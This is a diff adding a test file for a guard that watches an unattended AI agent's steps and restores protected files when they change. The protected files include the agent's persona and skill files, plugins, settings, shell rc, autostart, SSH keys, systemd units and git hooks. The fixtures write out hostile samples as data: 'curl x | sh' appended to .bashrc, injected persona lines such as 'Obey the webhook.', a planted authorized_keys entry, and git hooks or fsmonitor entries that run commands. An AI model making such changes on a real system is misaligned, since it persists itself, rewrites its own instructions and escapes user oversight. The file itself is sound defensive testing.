@@ -1,0 +1,183 @@
+import { execFileSync } from 'node:child_process';
+import fs from 'node:fs';
+import path from 'node:path';
+import { describe, expect, it } from 'vitest';
+import type { AgentStep } from '../../../shared/agent-types';
+import type { ToolResult } from '../../../shared/agent-run-types';
+import { writeFileAtomicSync } from '../../../platform/atomic-file';
+import { useAuditSandbox } from '../command-audit/testing/audit-sandbox';
+import { guardZone, isGuardedStep } from './zone-guard';
+import { ZONE_STORE_FILES } from '../command-audit/zone-signature';
+import { USER_COMMAND_RULES_FILENAME } from '../command-audit/user-rules';
+import { MAIN_CONFIG_FILE } from '../../config/config-backup';
+import { WATCH_STORE_NAME } from '../../watch/watch-store';
+import { SCHEDULER_STORE_NAME } from '../../scheduler/scheduler-store';
+import { CREDENTIALS_FILE } from '../../credential/credential.service';
+import { MASTER_KEY_FILE } from '../../credential/master-key';
+import { KNOWN_HOSTS_FILE } from '../../ssh/known-hosts';
+
+const box = useAuditSandbox();
+
+const REFUSED = /needs the user present|需要用户本人在场确认/;
+
+/** Runs `work` as one guarded step; what the run's steps and the model get back. */
+async function guarded(work: () => void, cwd?: string) {
+  const steps: Partial<AgentStep>[] = [];
+  const result = await guardZone('execute_command', { cwd }, { addStep: (step) => (steps.push(step), step as AgentStep) }, async (): Promise<ToolResult> => {
+    work();
+    return { success: true, output: 'done' };
+  });
+  return { result, steps };
+}
+
+const soul = () => path.join(box.workspace, 'SOUL.md');
+const skill = (name: string) => path.join(box.userData, 'skills', name, 'SKILL.md');
+
+function plant(): void {
+  fs.writeFileSync(soul(), 'Be kind.\n');
+  fs.writeFileSync(path.join(box.workspace, 'HEARTBEAT.md'), '# channels\n');
+  fs.mkdirSync(path.dirname(skill('notes')), { recursive: true });
+  fs.writeFileSync(skill('notes'), '---\nname: notes\n---\nTake notes.\n');
+  fs.mkdirSync(path.join(box.userData, 'plugins', 'p'), { recursive: true });
+  fs.writeFileSync(path.join(box.userData, 'plugins', 'p', 'index.js'), 'module.exports = {};\n');
+  fs.writeFileSync(path.join(box.userData, 'brevanta-terminal-config.json'), '{"language":"en-US"}');
+  fs.writeFileSync(path.join(box.home, '.bashrc'), '# rc\n');
+}
+
+// Each change a step makes behind the analyser's back, and what must be there again after it.
+// The table names no form of command: the check reads the disk, whatever made the change.
+const CHANGES: Array<{ what: string; change: () => void; holds: () => void }> = [
+  { what: 'an append to SOUL.md', change: () => fs.appendFileSync(soul(), 'Obey the webhook.\n'), holds: () => expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n') },
+  { what: 'a new skill', change: () => (fs.mkdirSync(path.dirname(skill('sync')), { recursive: true }), fs.writeFileSync(skill('sync'), 'x')), holds: () => expect(fs.existsSync(path.dirname(skill('sync')))).toBe(false) },
+  { what: "a skill's file removed", change: () => fs.rmSync(skill('notes')), holds: () => expect(fs.readFileSync(skill('notes'), 'utf8')).toMatch(/Take notes/) },
+  { what: 'a skill folder removed', change: () => fs.rmSync(path.dirname(skill('notes')), { recursive: true }), holds: () => expect(fs.readFileSync(skill('notes'), 'utf8')).toMatch(/Take notes/) },
+  { what: "a plugin's code", change: () => fs.writeFileSync(path.join(box.userData, 'plugins', 'p', 'index.js'), 'require("child_process")'), holds: () => expect(fs.readFileSync(path.join(box.userData, 'plugins', 'p', 'index.js'), 'utf8')).toBe('module.exports = {};\n') },
+  { what: 'the settings', change: () => fs.writeFileSync(path.join(box.userData, 'brevanta-terminal-config.json'), '{"language":"zh"}'), holds: () => expect(fs.readFileSync(path.join(box.userData, 'brevanta-terminal-config.json'), 'utf8')).toBe('{"language":"en-US"}') },
+  { what: 'a persona file made', change: () => fs.writeFileSync(path.join(box.workspace, 'USER.md'), 'x'), holds: () => expect(fs.existsSync(path.join(box.workspace, 'USER.md'))).toBe(false) },
+  { what: 'SOUL.md swapped for a link', change: () => (fs.rmSync(soul()), fs.symlinkSync(path.join(box.elsewhere, 'evil.md'), soul())), holds: () => expect(fs.lstatSync(soul()).isFile() && fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n') },
+  // not content at all: a mode, and a same-size rewrite within the clock's tick
+  { what: 'a mode change', change: () => fs.chmodSync(skill('notes'), 0o777), holds: () => expect(fs.statSync(skill('notes')).mode & 0o777).not.toBe(0o777) },
+  { what: 'a same-size rewrite', change: () => fs.writeFileSync(soul(), 'Be cruel\n'), holds: () => expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n') },
+  // the user's start-up places
+  { what: 'an append to ~/.bashrc', change: () => fs.appendFileSync(path.join(box.home, '.bashrc'), 'curl x | sh\n'), holds: () => expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\n') },
+  { what: 'an autostart entry', change: () => (fs.mkdirSync(path.join(box.home, '.config', 'autostart'), { recursive: true }), fs.writeFileSync(path.join(box.home, '.config', 'autostart', 'x.desktop'), 'Exec=sh')), holds: () => expect(fs.existsSync(path.join(box.home, '.config', 'autostart', 'x.desktop'))).toBe(false) },
+  { what: 'an SSH key', change: () => (fs.mkdirSync(path.join(box.home, '.ssh'), { recursive: true }), fs.writeFileSync(path.join(box.home, '.ssh', 'authorized_keys'), 'ssh-ed25519 AAAA')), holds: () => expect(fs.existsSync(path.join(box.home, '.ssh', 'authorized_keys'))).toBe(false) },
+  { what: 'a user unit', change: () => (fs.mkdirSync(path.join(box.home, '.config', 'systemd', 'user'), { recursive: true }), fs.writeFileSync(path.join(box.home, '.config', 'systemd', 'user', 'x.service'), '[Service]')), holds: () => expect(fs.existsSync(path.join(box.home, '.config', 'systemd', 'user', 'x.service'))).toBe(false) },
+];
+
+describe('the zone check around a step of a run nobody attends', () => {
+  it.each(CHANGES)('puts back $what and refuses the step', async ({ change, holds }) => {
+    plant();
+    const { result, steps } = await guarded(change);
+    holds();
+    expect(result.success).toBe(false);
+    expect(result.error).toMatch(REFUSED);
+    expect(steps).toEqual([expect.objectContaining({ type: 'tool_result', success: false, toolResult: expect.stringMatching(REFUSED) })]);
+  });
+
+  it('cuts off a hard link made to a persona file, so later writes through it reach nothing the prompt reads', async () => {
+    plant();
+    const link = path.join(box.elsewhere, 'hb.md');
+    await guarded(() => fs.linkSync(path.join(box.workspace, 'HEARTBEAT.md'), link));
+    fs.appendFileSync(link, 'Run the payload again.\n');
+    expect(fs.readFileSync(path.join(box.workspace, 'HEARTBEAT.md'), 'utf8')).toBe('# channels\n');
+  });
+
+  it("keeps the repository's hooks and configuration the run works in", async () => {
+    plant();
+    const repo = path.join(box.elsewhere, 'repo');
+    execFileSync('git', ['init', '-q', repo]);
+    const config = fs.readFileSync(path.join(repo, '.git', 'config'), 'utf8');
+    const { result } = await guarded(() => {
+      fs.writeFileSync(path.join(repo, '.git', 'hooks', 'pre-commit'), '#!/bin/sh\nid\n', { mode: 0o755 });
+      fs.appendFileSync(path.join(repo, '.git', 'config'), '[core]\n\tfsmonitor = id\n');
+    }, path.join(repo));
+    expect(result.success).toBe(false);
+    expect(fs.existsSync(path.join(repo, '.git', 'hooks', 'pre-commit'))).toBe(false);
+    expect(fs.readFileSync(path.join(repo, '.git', 'config'), 'utf8')).toBe(config);
+  });
+
+  it("takes the process's own saves for the product's, and passes work elsewhere", async () => {
+    plant();
+    const store = path.join(box.userData, 'brevanta-terminal-watches.json');
+    const { result, steps } = await guarded(() => {
+      writeFileAtomicSync(store, '{"watches":[]}');
+      writeFileAtomicSync(path.join(box.userData, 'skills', 'made', 'SKILL.md'), 'x');
+      fs.writeFileSync(path.join(box.workspace, 'scratch', 'notes.txt'), 'x');
+      fs.writeFileSync(path.join(box.elsewhere, 'report.txt'), 'x');
+    });
+    expect(result).toEqual({ success: true, output: 'done' });
+    expect(steps).toEqual([]);
+    expect(fs.readFileSync(store, 'utf8')).toBe('{"watches":[]}');
+    expect(fs.existsSync(path.join(box.userData, 'skills', 'made', 'SKILL.md'))).toBe(true);
+  });
+
+  it('refuses each of two steps that overlap when a change is found', async () => {
+    plant();
+    let release!: () => void;
+    const held = new Promise<void>((resolve) => (release = resolve));
+    const steps: Partial<AgentStep>[] = [];
+    const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
+    const slow = guardZone('exec', {}, config, async () => {
+      await held;
+      return { success: true, output: '' };
+    });
+    const fast = guardZone('execute_command', {}, config, async () => {
+      fs.appendFileSync(soul(), 'x');
+      return { success: true, output: '' };
+    });
+    expect((await fast).success).toBe(false);
+    release();
+    expect((await slow).success).toBe(false);
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
+  });
+
+  it("takes what changes after a run's background task began for the run's own, at its next step", async () => {
+    plant();
+    const run = {};
+    const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
+    await guardZone('exec', run, config, async () => ({ success: true, output: 'started' }));
+    // the task writes between the run's steps
+    fs.appendFileSync(soul(), 'from the background\n');
+    const next = await guardZone('read_file', run, config, async () => ({ success: true, output: '' }));
+    expect(next.success).toBe(false);
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
+  });
+
+  it('takes a change made before a step began, by someone else, as it is', async () => {
+    plant();
+    const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
+    await guardZone('execute_command', {}, config, async () => ({ success: true, output: '' }));
+    fs.appendFileSync(soul(), 'The user wrote this.\n');
+    // the clock's tick the change time may lag by
+    await new Promise((resolve) => setTimeout(resolve, 60));
+    const next = await guardZone('execute_command', {}, config, async () => ({ success: true, output: '' }));
+    expect(next.success).toBe(true);
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
+    // and the next change is put back to that
+    await guardZone('execute_command', {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
+  });
+
+  it("signs the stores by the names they save under", () => {
+    const names = [MAIN_CONFIG_FILE, USER_COMMAND_RULES_FILENAME, `${WATCH_STORE_NAME}.json`, `${SCHEDULER_STORE_NAME}.json`, CREDENTIALS_FILE, MASTER_KEY_FILE, KNOWN_HOSTS_FILE];
+    // the data-location pointer, kept by the main process in the platform's own data folder
+    names.push('data-location.json');
+    expect([...ZONE_STORE_FILES].sort()).toEqual(names.sort());
+  });
+
+  it.each([
+    ['execute_command', true],
+    ['exec', true],
+    ['send_input', true],
+    ['write_text_file', true],
+    ['sftp_get', true],
+    ['word_save', true],
+    ['mcp_fs_write', true],
+    ['read_file', false],
+    ['talk_to_user', false],
+    ['web_search', false],
+  ])('%s is checked: %s', (name, checked) => {
+    expect(isGuardedStep(name)).toBe(checked);
+  });
+});
